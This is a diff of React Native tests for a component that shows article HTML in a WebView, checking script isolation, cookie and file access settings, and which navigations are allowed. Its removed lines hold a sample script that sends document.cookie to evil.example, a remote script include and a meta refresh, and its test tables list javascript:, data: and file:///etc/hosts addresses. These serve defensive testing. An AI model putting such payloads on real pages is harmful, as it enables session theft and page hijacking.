@@ -1,10 +1,11 @@
 import React from 'react';
+import { Platform } from 'react-native';
 import { render, screen } from '@testing-library/react-native';
-import { withBase } from './html_view.web';
 import { HtmlView } from './html_view';
-import { inertHtml } from './html_text';
+import { inertHtml, withBase } from './html_text';
+import * as launcher from './url_launcher';
 
-describe('browser frame document', () => {
+describe('article document with its base address', () => {
   it.each([
     ['<html><head><meta x></head><body></body></html>', 'http://w/', '<html><head><base href="http://w/"><meta x></head><body></body></html>'],
     ['<p>no head</p>', 'http://w/', '<base href="http://w/"><p>no head</p>'],
@@ -15,48 +16,78 @@ describe('browser frame document', () => {
   });
 });
 
-describe('phone article view', () => {
+describe('phone article view: the page runs, apart from the app', () => {
   const BASE = 'https://w.example/';
   const BODY = [
+    '<html><head></head><body>',
     '<p>正文<img src="pic/1.png"></p>',
-    '<script>fetch("https://evil.example/?"+document.cookie)</script>',
-    '<SCRIPT src="https://evil.example/x.js"></SCRIPT>',
-    '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
+    '<script>document.title="ran"</script>',
     '<a href="https://h5.example/more">更多</a>',
+    '</body></html>',
   ].join('');
 
-  function open(onOpenLink = jest.fn()) {
-    render(<HtmlView html={BODY} baseUrl={BASE} testID="article" onOpenLink={onOpenLink} />);
-    return { view: screen.getByTestId('article').props, onOpenLink };
+  function open() {
+    render(<HtmlView html={BODY} baseUrl={BASE} testID="article" />);
+    return screen.getByTestId('article').props;
   }
 
-  it('runs no scripts: they are off and gone from the text; pictures and links stay', () => {
-    const { view } = open();
-    expect(view.javaScriptEnabled).toBe(false);
-    expect(view.source.baseUrl).toBe(BASE);
-    expect(view.source.html).not.toMatch(/script|refresh|evil/i);
+  it('runs the page\'s scripts as they came, with no bridge into the app', () => {
+    const view = open();
+    expect(view.javaScriptEnabled).toBe(true);
+    expect(view.source.html).toContain('<script>document.title="ran"</script>');
+    // Nothing the page could post to, nothing the app puts into it.
+    expect(view.onMessage).toBeUndefined();
+    expect(view.injectedJavaScript).toBeUndefined();
+    expect(view.injectedJavaScriptBeforeContentLoaded).toBeUndefined();
+    expect(view.javaScriptCanOpenWindowsAutomatically).toBe(false);
+  });
+
+  it('gives the page no storage of the app\'s: no origin of the web base, no cookies, no files', () => {
+    const view = open();
+    // Relative pictures and links resolve through the document's <base>, not its address.
+    expect(view.source.baseUrl).toBeUndefined();
+    expect(view.source.html).toContain('<head><base href="https://w.example/"></head>');
     expect(view.source.html).toContain('<img src="pic/1.png">');
-    expect(view.source.html).toContain('<a href="https://h5.example/more">更多</a>');
+    expect(view).toMatchObject({
+      sharedCookiesEnabled: false,
+      thirdPartyCookiesEnabled: false,
+      allowFileAccess: false,
+      allowFileAccessFromFileURLs: false,
+      allowUniversalAccessFromFileURLs: false,
+    });
+  });
+
+  it.each([['ios', true], ['android', false]])('%s: a data store of its own %p', (os, incognito) => {
+    jest.replaceProperty(Platform, 'OS', os as typeof Platform.OS);
+    expect(open().incognito).toBe(incognito);
   });
 
   it.each([
-    // address, top frame, stays in the view, handed to the opener
-    [BASE, true, true, false],
-    [`${BASE}#part2`, true, true, false],
-    ['about:blank', true, true, false],
-    ['https://h5.example/more', true, false, true],
-    ['javascript:alert(1)', true, false, true],
-    ['https://video.example/embed/1', false, true, false],
-    ['data:text/html,<script>1</script>', false, false, false],
-    ['file:///etc/hosts', false, false, false],
-  ])('%s (top frame %p): stays %p, handed to the opener %p', (url, isTopFrame, stays, handed) => {
-    const { view, onOpenLink } = open();
-    expect(view.onShouldStartLoadWithRequest({ url, isTopFrame })).toBe(stays);
-    expect(onOpenLink.mock.calls).toEqual(handed ? [[url]] : []);
+    // address, top frame, loads in place
+    ['https://h5.example/more', true, true],
+    ['http://plain.example/', true, true],
+    [`${BASE}#part2`, true, true],
+    ['about:blank', true, true],
+    ['https://video.example/embed/1', false, true],
+    ['about:srcdoc', false, true],
+    ['data:text/html,<p>frame</p>', false, true],
+    ['blob:https://h5.example/1', false, true],
+    // The top frame never becomes a script, data or file address, nor leaves the app.
+    ['javascript:alert(1)', true, false],
+    ['data:text/html,<script>1</script>', true, false],
+    ['file:///etc/hosts', true, false],
+    ['tel:10086', true, false],
+    ['taobao://item.taobao.com/item.htm?id=1', true, false],
+  ])('%s (top frame %p): loads in place %p, never through the launcher', (url, isTopFrame, inPlace) => {
+    const launch = jest.spyOn(launcher, 'launch');
+    const canLaunch = jest.spyOn(launcher, 'canLaunch');
+    expect(open().onShouldStartLoadWithRequest({ url, isTopFrame })).toBe(inPlace);
+    expect(launch).not.toHaveBeenCalled();
+    expect(canLaunch).not.toHaveBeenCalled();
   });
 });
 
-describe('inert article text', () => {
+describe('inert article text (the browser build)', () => {
   it.each([
     ['<p>a</p><script>x()</script><p>b</p>', '<p>a</p><p>b</p>'],
     ['<p>a</p><script type="module">x()', '<p>a</p>'],
